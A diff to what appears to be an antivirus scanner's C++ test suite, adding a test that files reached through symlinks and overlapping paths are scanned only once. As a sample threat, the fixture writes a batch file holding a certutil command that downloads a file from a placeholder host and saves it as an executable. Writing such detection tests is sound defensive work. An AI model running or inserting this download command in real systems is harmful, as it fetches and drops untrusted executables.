@@ -113,6 +113,18 @@ TEST_F(ScanRun, TellsAndRemembersWhatItFound) {
   EXPECT_THAT(now().threats, SizeIs(2));
 }
 
+TEST_F(ScanRun, LooksAtAFileOnceHoweverManyPlacesHoldIt) {
+  std::filesystem::create_directories(files_ / "Documents/Downloads");
+  std::filesystem::create_directory_symlink(files_ / "Documents", files_ / "link");
+  const std::string alone = write("Documents/a.txt", "clean");
+  write("Documents/Downloads/run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  const std::vector<std::string> places = {files_ / "link", files_ / "Documents", alone,
+                                           files_ / "Documents/Downloads"};
+  engine::run_scan({"custom", places}, services_, begin("custom"));
+  EXPECT_EQ(now().files_scanned, 2u);
+  EXPECT_THAT(now().threats, SizeIs(1));
+}
+
 TEST_F(ScanRun, ClosesEarlierFindingsOnlyAfterAFullLook) {
   const std::string clean = write("clean.txt", "clean");
   const std::string secret =
